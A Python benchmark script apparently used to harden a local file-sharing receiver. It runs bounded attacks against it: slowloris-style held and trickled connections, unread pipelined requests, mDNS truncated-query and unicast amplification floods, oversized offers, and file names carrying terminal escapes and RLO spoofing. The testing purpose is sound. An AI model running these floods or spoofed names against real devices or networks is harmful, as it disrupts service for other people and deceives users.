#!/usr/bin/env python3
"""The attacker of bench/attacks.sh: plain sockets, no third-party modules.

  attacks.py probe HOST PORT SECONDS OUT [FROM]   normal offers, one at a time, for SECONDS
                                                 (from the address FROM: another host);
                                              writes each answer's delay (ms, or "timeout"/"error")
  attacks.py ATTACK HOST PORT SECONDS [ARG]   runs one attack for at most SECONDS and prints
                                              one line "note: ..." saying what it saw

ATTACK is one of: pipeline, tc-flood, unicast-flood, held-heads, trickle, stalled-upload,
big-offer, escapes. Every loop is bounded in count and time, and a server that closes a
connection early (or refuses one) is counted, never fatal: the receiver is expected to
fight back.
"""
import json
import os
import random
import select
import socket
import struct
import sys
import time
import uuid

PREPARE = "/api/lk/v1/prepare"
UPLOAD = "/api/lk/v1/upload"
CANCEL = "/api/lk/v1/cancel"
MDNS_GROUP = "224.0.0.251"
MDNS_PORT = 5353


def sender(name="bench"):
    return {"id": str(uuid.uuid4()), "displayName": name, "kind": "desktop", "platform": "linux",
            "protocolVersion": 1, "port": 53317}


def offer_body(files, name="bench"):
    return json.dumps({"sender": sender(name), "files": files}, separators=(",", ":")).encode()


def post_head(path, host, port, length, content_type="application/json"):
    return (f"POST {path} HTTP/1.1\r\nHost: {host}:{port}\r\nContent-Type: {content_type}\r\n"
            f"Content-Length: {length}\r\n\r\n").encode()


def read_response(sock, deadline):
    """Status code and body of one answer (Content-Length framed), or raises."""
    data = b""
    while b"\r\n\r\n" not in data:
        sock.settimeout(max(0.001, deadline - time.monotonic()))
        chunk = sock.recv(65536)
        if not chunk:
            raise ConnectionError("closed before the answer")
        data += chunk
    head, body = data.split(b"\r\n\r\n", 1)
    lines = head.decode("latin-1").split("\r\n")
    status = int(lines[0].split()[1])
    length = 0
    for line in lines[1:]:
        name, _, value = line.partition(":")
        if name.strip().lower() == "content-length":
            length = int(value.strip())
    while len(body) < length:
        sock.settimeout(max(0.001, deadline - time.monotonic()))
        chunk = sock.recv(1 << 20)
        if not chunk:
            raise ConnectionError("closed inside the answer")
        body += chunk
    return status, body[:length]


def request(host, port, path, body, timeout, source=None):
    """One POST on a fresh connection: (status, body, seconds to the whole answer)."""
    deadline = time.monotonic() + timeout
    started = time.monotonic()
    with socket.create_connection((host, port), timeout=timeout,
                                  source_address=(source, 0) if source else None) as sock:
        sock.sendall(post_head(path, host, port, len(body)) + body)
        status, answer = read_response(sock, deadline)
    return status, answer, time.monotonic() - started


def cancel(host, port, session_id, source=None):
    try:
        request(host, port, f"{CANCEL}?sessionId={session_id}", b"", 5, source)
    except OSError:
        pass


def small_offer():
    return offer_body([{"id": "probe", "name": "probe.txt", "size": 12, "mime": "text/plain"}], "probe")


# --- the normal offer ---------------------------------------------------------------------

def probe(host, port, seconds, out, source=None):
    """A small offer every half second (after the previous one is answered or given up)."""
    end = time.monotonic() + seconds
    with open(out, "w") as results:
        for _ in range(10000):
            if time.monotonic() >= end:
                break
            begun = time.monotonic()
            try:
                status, answer, took = request(host, port, PREPARE, small_offer(), 5.0, source)
                results.write(f"{took * 1000:.1f}\n" if status == 200 else f"status{status}\n")
                if status == 200:
                    cancel(host, port, json.loads(answer)["sessionId"], source)
            except socket.timeout:
                results.write("timeout\n")
            except OSError:
                results.write("error\n")
            results.flush()
            time.sleep(max(0.0, 0.5 - (time.monotonic() - begun)))


# --- item 1: answers that are never read --------------------------------------------------

def pipeline(host, port, seconds, _arg=None):
    """Pipelined GETs on a few connections whose answers are never read, up to 100 MiB sent."""
    line = f"GET / HTTP/1.1\r\nHost: {host}\r\n\r\n".encode()
    batch = line * 2000
    limit = 100 << 20
    socks, sent, closed = [], 0, 0
    for _ in range(4):
        s = socket.socket()
        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)  # read nothing, hold little
        s.settimeout(2)
        try:
            s.connect((host, port))
            s.setblocking(False)
            socks.append(s)
        except OSError:
            closed += 1
    end = time.monotonic() + seconds
    while socks and sent < limit and time.monotonic() < end:
        _, writable, _ = select.select([], socks, [], 0.2)
        for s in writable:
            try:
                sent += s.send(batch)
            except BlockingIOError:
                pass
            except OSError:
                socks.remove(s)
                s.close()
                closed += 1
    # Hold the connections (never reading) until the time is up.
    while time.monotonic() < end:
        time.sleep(0.2)
    for s in socks:
        s.close()
    print(f"note: {sent / 1048576:.0f} MiB of requests sent on 4 connections, answers never read; "
          f"{closed} closed by the server")


# --- item 2: multicast DNS -----------------------------------------------------------------

def dns_name(name):
    out = b""
    for label in name.split("."):
        out += bytes([len(label)]) + label.encode()
    return out + b"\0"


def truncated_queries(count):
    """`count` packets of about 2.8 KB: questions for the service type and known answers that
    are all different PTR records, every packet but the last with the TC bit."""
    packets = []
    service = "_larkspire._tcp.local"
    for n in range(count):
        flags = 0x0200 if n < count - 1 else 0
        questions = 40
        answers = 120
        body = b""
        # The first question spells the name (at offset 12); the others point at it.
        body += dns_name(service) + struct.pack("!HH", 12, 1)
        for _ in range(questions - 1):
            body += struct.pack("!H", 0xC00C) + struct.pack("!HH", 12, 1)
        for a in range(answers):
            label = f"k{n:03d}{a:03d}{random.randrange(1 << 20):05x}".encode()
            rdata = bytes([len(label)]) + label + struct.pack("!H", 0xC00C)
            body += struct.pack("!H", 0xC00C) + struct.pack("!HHIH", 12, 1, 4500, len(rdata)) + rdata
        header = struct.pack("!HHHHHH", 0, flags, questions, answers, 0, 0)
        packets.append(header + body)
    return packets


def mdns_socket(local, port):
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM, socket.IPPROTO_UDP)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    s.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_IF, socket.inet_aton(local))
    s.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_TTL, 255)
    s.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_LOOP, 0)
    s.bind((local, port))
    return s


def tc_flood(host, _port, seconds, local):
    """Bursts of 40 truncated queries with known answers (111 KiB), one burst a second."""
    s = mdns_socket(local, MDNS_PORT)
    bursts, sent = 0, 0
    end = time.monotonic() + seconds
    for _ in range(1000):
        if time.monotonic() >= end:
            break
        begun = time.monotonic()
        for packet in truncated_queries(40):
            s.sendto(packet, (MDNS_GROUP, MDNS_PORT))
            sent += len(packet)
        bursts += 1
        time.sleep(max(0.0, 1.0 - (time.monotonic() - begun)))
    s.close()
    print(f"note: {bursts} bursts of 40 truncated queries, {sent / 1024:.0f} KiB sent")


def unicast_flood(host, _port, seconds, local):
    """2,000 queries a second asking for unicast answers: QU questions from port 5353 and
    legacy queries from an ephemeral port, half each, to the group and to the host."""
    qu = mdns_socket(local, MDNS_PORT)
    legacy = mdns_socket(local, 0)
    for s in (qu, legacy):
        s.setblocking(False)
    question = dns_name("_larkspire._tcp.local")
    qu_packet = struct.pack("!HHHHHH", 0, 0, 1, 0, 0, 0) + question + struct.pack("!HH", 12, 0x8001)
    legacy_packet = struct.pack("!HHHHHH", 0x1234, 0, 1, 0, 0, 0) + question + struct.pack("!HH", 12, 1)
    sent = replies = reply_bytes = sent_bytes = 0
    end = time.monotonic() + seconds
    started = time.monotonic()
    for _ in range(200000):
        now = time.monotonic()
        if now >= end:
            break
        due = int((now - started) * 2000)
        while sent < due:
            target = (MDNS_GROUP if sent % 4 < 2 else host, MDNS_PORT)
            packet, s = (qu_packet, qu) if sent % 2 == 0 else (legacy_packet, legacy)
            try:
                s.sendto(packet, target)
                sent_bytes += len(packet)
            except OSError:
                pass
            sent += 1
        for s in (qu, legacy):
            for _ in range(1000):
                try:
                    data = s.recv(65536)
                except BlockingIOError:
                    break
                if len(data) >= 12 and struct.unpack("!H", data[2:4])[0] & 0x8000:
                    replies += 1
                    reply_bytes += len(data)
        time.sleep(0.002)
    took = time.monotonic() - started
    print(f"note: {sent / took:.0f} queries/s in, {replies / took:.0f} replies/s out "
          f"({reply_bytes / max(1, sent_bytes):.1f}x the bytes)")


# --- item 3: descriptors and stalled requests ------------------------------------------------

def prepare_head(host, port, length):
    return post_head(PREPARE, host, port, length)


def open_partial(host, port, length, first):
    s = socket.socket()
    s.settimeout(3)
    s.connect((host, port))
    s.sendall(prepare_head(host, port, length) + first)
    s.setblocking(False)
    return s


def is_closed(s):
    """True when the server has closed the connection (or reset it)."""
    try:
        data = s.recv(4096)
        return data == b""
    except BlockingIOError:
        return False
    except OSError:
        return True


def held_heads(host, port, seconds, _arg=None):
    """1,064 connections that each send a request head and one body byte, then wait; closed
    ones are opened again, as an attacker would."""
    target = 1064
    socks, refused, closed = [], 0, 0
    end = time.monotonic() + seconds
    for _ in range(20000):
        if time.monotonic() >= end:
            break
        for s in list(socks):
            if is_closed(s):
                socks.remove(s)
                s.close()
                closed += 1
        opened = 0
        while len(socks) < target and opened < 200 and time.monotonic() < end:
            try:
                socks.append(open_partial(host, port, 1000, b"{"))
            except OSError:
                refused += 1
                break
            opened += 1
        time.sleep(0.1)
    held = len(socks)
    for s in socks:
        s.close()
    print(f"note: {held} held at the end; {closed} closed by the server, {refused} connects failed")


def trickle(host, port, seconds, _arg=None):
    """200 connections that each send one body byte a second for as long as they are let."""
    socks, refused = [], 0
    for _ in range(200):
        try:
            socks.append(open_partial(host, port, 100000, b"{"))
        except OSError:
            refused += 1
    opened = len(socks)
    closed_at = []
    started = time.monotonic()
    end = started + seconds
    for _ in range(int(seconds) + 2):
        if time.monotonic() >= end or not socks:
            break
        time.sleep(1)
        for s in list(socks):
            try:
                if is_closed(s):
                    raise ConnectionError
                s.send(b" ")
            except OSError:
                socks.remove(s)
                s.close()
                closed_at.append(time.monotonic() - started)
    left = len(socks)
    for s in socks:
        s.close()
    when = f", the first after {min(closed_at):.0f} s" if closed_at else ""
    print(f"note: {opened} opened, {len(closed_at)} closed by the server{when}, {left} still open at "
          f"{seconds:.0f} s; {refused} connects failed")


def stalled_upload(host, port, seconds, inbox):
    """An accepted offer of one 8 MiB file whose upload sends 1 MiB and then nothing."""
    size = 8 << 20
    status, answer, _ = request(host, port, PREPARE,
                                offer_body([{"id": "f1", "name": "stalled.bin", "size": size, "mime": None}]), 10)
    if status != 200:
        print(f"note: the offer got {status}")
        return
    document = json.loads(answer)
    session, token = document["sessionId"], document["fileTokens"]["f1"]
    s = socket.create_connection((host, port), timeout=5)
    path = f"{UPLOAD}?sessionId={session}&fileId=f1&token={token}"
    s.sendall(post_head(path, host, port, size, "application/octet-stream"))
    s.sendall(os.urandom(1 << 20))
    s.setblocking(False)
    started = time.monotonic()
    closed_after = None
    part_seen = False
    for _ in range(int(seconds * 10) + 10):
        if time.monotonic() - started >= seconds:
            break
        if inbox and any(n.endswith(".part") for n in os.listdir(inbox)):
            part_seen = True
        if is_closed(s):
            closed_after = time.monotonic() - started
            break
        time.sleep(0.1)
    s.close()
    time.sleep(0.5)
    parts = sum(1 for n in os.listdir(inbox) if n.endswith(".part")) if inbox else 0
    held = f"closed by the server after {closed_after:.0f} s" if closed_after is not None \
        else f"still held at {seconds:.0f} s"
    print(f"note: 1 MiB of 8 sent, then nothing: {held}; partial file seen: {'yes' if part_seen else 'no'}, "
          f"left after we closed: {parts}")


# --- item 4: a large offer ------------------------------------------------------------------

def big_offer(host, port, seconds, count):
    count = int(count or 120000)
    files = [{"id": f"{i:08d}-{uuid.UUID(int=i)}", "name": f"photo-{i:06d}.jpg", "size": 1000 + i,
              "mime": "image/jpeg"} for i in range(count)]
    body = offer_body(files)
    deadline = time.monotonic() + seconds
    started = time.monotonic()
    with socket.create_connection((host, port), timeout=seconds) as sock:
        sock.sendall(post_head(PREPARE, host, port, len(body)) + body)
        sent = time.monotonic()
        sock.settimeout(seconds)
        first = sock.recv(65536, socket.MSG_PEEK)
        answering = time.monotonic()
        status, answer = read_response(sock, deadline)
    done = time.monotonic()
    tokens = len(json.loads(answer)["fileTokens"]) if status == 200 else 0
    if status == 200:
        cancel(host, port, json.loads(answer)["sessionId"])
    print(f"note: {count} files ({len(body) / 1048576:.1f} MiB): answered {status} with {tokens} tokens "
          f"{done - started:.2f} s after the POST began (body sent in {sent - started:.2f} s, "
          f"first answer byte {answering - sent:.2f} s later, whole answer {done - sent:.2f} s later)")


# --- item 5: escape sequences in peer text ----------------------------------------------------

def escapes(host, port, seconds, _arg=None):
    evil = "\x1b[2J\x1b[H\x1b]0;pwned\x07\x9b31m"
    files = [{"id": "e1", "name": f"{evil}report\u202etxt.exe", "size": 3, "mime": None},
             {"id": "e2", "name": f"ok.txt\r\nreceived 1 file from {evil}bank", "size": 4, "mime": None}]
    status, answer, _ = request(host, port, PREPARE, offer_body(files, f"Mallory{evil}\x7f"), seconds)
    if status == 200:
        cancel(host, port, json.loads(answer)["sessionId"])
    print(f"note: offer with ESC, CSI, OSC, C1, DEL, CR/LF and RLO in names: answered {status}")


ATTACKS = {"pipeline": pipeline, "tc-flood": tc_flood, "unicast-flood": unicast_flood,
           "held-heads": held_heads, "trickle": trickle, "stalled-upload": stalled_upload,
           "big-offer": big_offer, "escapes": escapes}


def main(argv):
    if len(argv) >= 5 and argv[0] == "probe":
        probe(argv[1], int(argv[2]), float(argv[3]), argv[4], argv[5] if len(argv) > 5 else None)
        return 0
    if len(argv) >= 4 and argv[0] in ATTACKS:
        try:
            ATTACKS[argv[0]](argv[1], int(argv[2]), float(argv[3]), argv[4] if len(argv) > 4 else None)
        except (OSError, ValueError, KeyError) as error:
            print(f"note: the attack itself failed: {error!r}")
        return 0
    print(__doc__, file=sys.stderr)
    return 2


if __name__ == "__main__":
    sys.exit(main(sys.argv[1:]))
